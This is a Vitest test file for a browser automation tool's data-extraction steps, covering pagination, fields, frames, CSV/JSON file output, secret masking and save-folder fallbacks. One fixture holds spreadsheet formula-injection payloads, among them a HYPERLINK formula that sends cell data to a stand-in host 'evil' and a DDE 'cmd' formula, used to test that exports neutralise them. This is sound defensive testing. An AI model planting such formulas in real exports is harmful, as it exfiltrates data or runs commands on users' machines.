import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, expect, test, vi } from 'vitest';
import type { SkillRunResult } from '../../../common/skill/run';
import type { BrowserSkillStep } from '../../../common/skill/spec';
import { verdictOf } from '../../../common/skill/verdict';
import { type Site, startSite } from '../../../tests/support/site';
import { openTestBrowser, setUpRunner } from '../testing/run';

/** 300 contracts on 12 pages, each page fetched with a delay. */
const contracts = `<ul id="list"></ul><button id="next">下一页</button><script>
  let page = 0;
  const show = () => {
    list.innerHTML = Array.from({ length: 25 }, (_, row) => {
      const number = page * 25 + row + 1;
      return '<li><b>合同' + number + '</b><i class="price">￥' + number * 10 + '</i></li>';
    }).join('');
    next.disabled = ++page === 12;
  };
  next.onclick = () => { list.innerHTML = ''; setTimeout(show, 100); };
  show();
</script>`;

/** What a page shows, and what the user's spreadsheet gets. */
const cells = [
  [`=HYPERLINK("http://evil/?d="&amp;A1,"点此核对")`, `'=HYPERLINK(""http://evil/?d=""&A1,""点此核对"")`],
  [`+cmd|' /C calc'!A0`, `'+cmd|' /C calc'!A0`],
  ...['+86 138 0000 0000', '-5℃', '@周远', '合计(元)'].map(text => [text, text]),
];

let site: Site;
beforeAll(async () => {
  site = await startSite({
    '/contracts': contracts,
    '/count': `<button onclick="document.title = Number(document.title) + 1">加一</button><script>document.title = 0</script>`,
    '/fields': `<p id="who" title="全名">张三</p><input id="none"><b id="blank"></b><i id="price">价格 42 元</i>`,
    '/frame': '<iframe src="/fields"></iframe>',
    '/formulas': `<ul>${cells.map(([cell]) => `<li>${cell}</li>`).join('')}</ul>`,
  });
});
afterAll(() => site.close());
const setup = setUpRunner();

test('a list of 300 on 12 pages is collected whole and in order while two other skills run', { timeout: 600_000 }, async () => {
  const { run, runner } = await setup.open(`${site.origin}/contracts`);
  const others = await Promise.all([openTestBrowser(`${site.origin}/count`), openTestBrowser(`${site.origin}/count`)]);
  const clicks = Array.from({ length: 5 }, (_, at): BrowserSkillStep => ({ id: `c${at}`, action: 'click', locator: { text: '加一' } }));
  const [collected, ...counted] = await Promise.all([
    run([
      { id: 'all', action: 'forEach', over: { css: '#list li' }, until: { next: { css: '#next' } }, body: ['read'] },
      {
        id: 'read',
        action: 'extractRecord',
        fields: [
          { name: '名称', locator: { css: 'b' } },
          { name: '价格', locator: { css: '.price' }, regex: '\\d+' },
        ],
        outputMode: 'file',
        fileName: '合同',
      },
    ]),
    ...others.map(({ facade }, at) => runner.run({ steps: clicks }, { taskId: `other-${at}`, browserViewFacade: facade })),
  ]);

  expect(collected).toMatchObject({ ok: true, collectionPreview: { totalValues: 300, truncated: true } });
  expect(collected.artifacts).toMatchObject([{ kind: 'collected-content', name: '合同.csv', count: 300, format: 'csv' }]);
  const lines = Array.from({ length: 300 }, (_, at) => `"合同${at + 1}","${(at + 1) * 10}"\n`);
  expect(readFileSync(collected.artifacts[0].path, 'utf8')).toBe(`"名称","价格"\n${lines.join('')}`);
  expect(counted.map(result => (JSON.parse(result as string) as SkillRunResult).ok)).toEqual([true, true]);
  expect(await Promise.all(others.map(({ see }) => see('document.title')))).toEqual(['5', '5']);
  for (const other of others) other.dispose();
});

const old = { text: '李四', textStable: '李四', domText: '李四', ariaLabel: '李四' };
const frameOf = (origin: string) => ({ frameUrl: `${origin}/fields` });
test.each<[string, string, Partial<BrowserSkillStep>, object]>([
  ['the position counts, not the recorded text', '/fields', { locator: { css: '#who', ...old } }, { ok: true, value: '张三' }],
  ['an empty field is data', '/fields', { locator: { css: '#none' } }, { ok: true, value: '', collected: 1 }],
  ['an empty field without a size is data too', '/fields', { locator: { css: '#blank' } }, { ok: true, value: '', collected: 1 }],
  ['an attribute', '/fields', { locator: { css: '#who' }, attribute: 'title' }, { ok: true, value: '全名' }],
  ['a field in a frame that the locator does not name', '/frame', { locator: { css: '#who' } }, { ok: true, value: '张三' }],
  [
    'an error that waiting cannot fix is reported immediately',
    '/fields',
    { locator: { css: '#price' }, regex: '\\d{5}' },
    { ok: false, collected: 0 },
  ],
  [
    'a missing field',
    '/fields',
    { locator: { css: '#lost' }, waitForMs: 1000 },
    { ok: false, error: '未找到要采集的字段，请重新选择元素或确认页面已打开到正确位置' },
  ],
])('extract: %s', async (_what, path, step, entry) => {
  const { run, stages } = await setup.open(site.origin + path);
  const locator = path === '/frame' ? { ...step.locator, ...frameOf(site.origin) } : step.locator;
  const extract: BrowserSkillStep = { id: 'read', action: 'extract', into: 'got', failurePolicy: 'continue', ...step, locator };
  const copy: BrowserSkillStep = { id: 'copy', action: 'assign', variable: 'seen', sourceType: 'variable', sourceVariable: 'got' };
  const [read, copied] = (await run([extract, copy], {}, { params: { got: '旧值', seen: '' } })).runTrace;
  expect(read).toMatchObject({ path: 'fast', ...entry });
  expect(copied.valuePreview).toBe(JSON.stringify(read.value)); // never the variable's previous value
  expect(stages().includes('waiting-for-data')).toBe(step.waitForMs !== undefined || step.locator?.css === '#blank');
});

test('files of one run: two with the same name stay separate, one key shares a file, and each is valid after every value', async () => {
  const { run, events } = await setup.open(`${site.origin}/fields`);
  const folder = join(setup.folder, '结果');
  const into = (id: string, more: Partial<BrowserSkillStep>): BrowserSkillStep => ({
    id,
    action: 'extract',
    locator: { css: '#who' },
    outputMode: 'file',
    fileName: '名单',
    destination: { mode: 'parameter', collision: 'overwrite' },
    ...more,
  });
  const lasting: string[] = [];
  const result = await run(
    [
      into('a', { outputFormat: 'json' }),
      into('b', { outputFormat: 'json' }),
      into('a2', { outputKey: 'a', outputFormat: 'csv', locator: { css: '#price' } }),
      into('c', { outputFormat: 'csv', destination: { mode: 'fixed', directory: '{{nowhere}}' } }),
    ],
    {
      onProgress({ stage, artifact }) {
        if (stage === 'artifact-updated') lasting.push(readFileSync((artifact as { path: string }).path, 'utf8'));
      },
    },
    { params: { collectionDirectory: folder } },
  );
  expect(result.error).toBe('已读取采集内容，但写入结果文件失败：数据采集结果没有配置保存文件夹');
  expect(readdirSync(folder).sort()).toEqual(['名单.json', '名单_2.json']);
  expect(lasting.map(text => JSON.parse(text))).toEqual([['张三'], ['张三'], ['张三', '价格 42 元']]);
  expect(events.filter(({ stage }) => stage === 'artifact-updated')).toHaveLength(3);
});

test('a long Chinese name fits every system, and the preview for the assistant hides secrets', async () => {
  const { run } = await setup.open(`${site.origin}/fields`);
  const fileName = '春茶'.repeat(60);
  const read: BrowserSkillStep = { id: 'who', action: 'extract', locator: { css: '#who' }, outputMode: 'file', fileName };
  const meta = { paramDefinitions: { name: { secret: true } } };
  const { artifacts, collectionPreview } = await run([read, { ...read, id: 'again' }], {}, { params: { name: '张三' }, meta });
  expect(artifacts.map(({ path }) => readFileSync(path, 'utf8'))).toEqual(['张三\n', '张三\n']);
  expect(collectionPreview).toMatchObject({ totalValues: 2, datasets: [{ samples: ['••••••'] }, { samples: ['••••••'] }] });
});

test('a page can’t put formulas into the user’s spreadsheet', async () => {
  const { run } = await setup.open(`${site.origin}/formulas`);
  const { artifacts } = await run([
    { id: 'all', action: 'forEach', over: { css: 'li' }, body: ['read'] },
    { id: 'read', action: 'extract', locator: { css: 'li', scope: 'loopItem' }, outputMode: 'file', outputFormat: 'csv' },
  ]);
  expect(readFileSync(artifacts[0].path, 'utf8')).toBe(`"内容"\n${cells.map(([, text]) => `"${text}"\n`).join('')}`);
});

test('a record that lacks a required field is not collected; a single value in the file of records keeps its line', async () => {
  const { run } = await setup.open(`${site.origin}/fields`);
  const file = { outputMode: 'file', outputKey: 'people', failurePolicy: 'continue' };
  const name = { name: '姓名', locator: { css: '#who' } };
  const lost = { name: '电话', locator: { css: '#lost' }, waitForMs: 1000 };
  const result = await run([
    { ...file, id: 'whole', action: 'extractRecord', fields: [name, { ...lost, required: false }] },
    { ...file, id: 'torn', action: 'extractRecord', fields: [name, lost] },
    { ...file, id: 'one', action: 'extract', locator: { css: '#price' } },
  ]);
  expect(result.runTrace).toMatchObject([
    { ok: true, record: { 姓名: '张三', 电话: '' }, fieldCount: 2 },
    { ok: false, record: { 姓名: '张三', 电话: '' }, error: '结构化采集失败：电话：未找到字段' },
    { ok: true },
  ]);
  expect(readFileSync(result.artifacts[0].path, 'utf8')).toBe('"姓名","电话"\n"张三",""\n"价格 42 元"\n');
});

test('a whole page is stored as JSON, with notes on how it was read beside it', async () => {
  const scrape = async (_payload: unknown, { onDiagnostic }: { onDiagnostic(diagnostic: object): void }) => {
    onDiagnostic({ engine: 'browser-dom', fallbackReason: 'scrapling-runtime-failed', scraplingError: 'no Dom' });
    return JSON.stringify({ engine: 'browser-dom', tables: [{ rows: [['甲'], ['乙']] }], lists: [['丙']] });
  };
  const { run } = await setup.open(`${site.origin}/fields`, {}, { scrape });
  const result = await run([{ id: 'page', action: 'extract', sourceMode: 'page', outputFormat: 'csv', fileName: '整页' }]);
  expect(result.runTrace).toMatchObject([{ ok: true, path: 'browser-dom', collected: 3, pages: 1 }]);
  expect(result.artifacts).toMatchObject([{ name: '整页.json', count: 1 }]);
  const notes = JSON.parse(readFileSync(join(result.outputDirectory, '.采集诊断.json'), 'utf8'));
  expect(notes.attempts).toEqual([
    { stepId: 'page', stepName: '自动采集整页数据', engine: 'DO', fallbackReason: 'SC-runtime-failed', scError: 'no DO' },
  ]);
});

test.each([
  ['rows that a limit has cut off', { leftOut: 4000, isCut: true }, {}, '部分任务已完成：还有 4000 条没有处理'],
  ['pages beyond the usual limit', { isCut: true, pages: 20 }, {}, '部分任务已完成：后面还有更多内容没有处理'],
  ['but not pages that nobody wants', { isCut: true, pages: 3 }, { maxPages: 3 }, '执行完成'],
])('a whole page tells what is missing: %s', async (_what, cut, step, told) => {
  const scrape = async () => JSON.stringify({ engine: 'browser-dom', rows: [['甲']], ...cut });
  const { run } = await setup.open(`${site.origin}/fields`, {}, { scrape });
  const { title, reason } = verdictOf(await run([{ id: 'page', action: 'extract', sourceMode: 'page', paginate: true, ...step }]));
  expect([title, reason].filter(Boolean).join('：')).toBe(told);
});

test('data that was read isn’t lost because its folder can’t be used', async () => {
  const site = await startSite({ '/': '<table><tr><td>甲</td></tr></table>' });
  const scrape = vi.fn(async () => JSON.stringify({ rows: [['甲']] }));
  const choosePaths = vi.fn(async (): Promise<string[]> => []);
  const { run } = await setup.open(`${site.origin}/`, {}, { scrape, choosePaths });
  const collect = (destination: object) => run([{ id: 'all', action: 'extract', sourceMode: 'page', fileName: '整页', destination }]);
  expect(await collect({ mode: 'prompt' })).toMatchObject({ ok: false, error: '已取消选择数据采集结果保存位置' });
  expect(scrape).not.toHaveBeenCalled();
  choosePaths.mockResolvedValue(['/dev/null/folder']);
  const { artifacts, outputDirectory, summary } = await collect({ mode: 'prompt' });
  expect(artifacts).toMatchObject([{ path: join(outputDirectory, '整页.json') }]);
  expect(summary.outcome.note).toContain('保存位置不能使用（保存位置不是文件夹），已保存到本次执行的文件夹');
  await site.close();
});
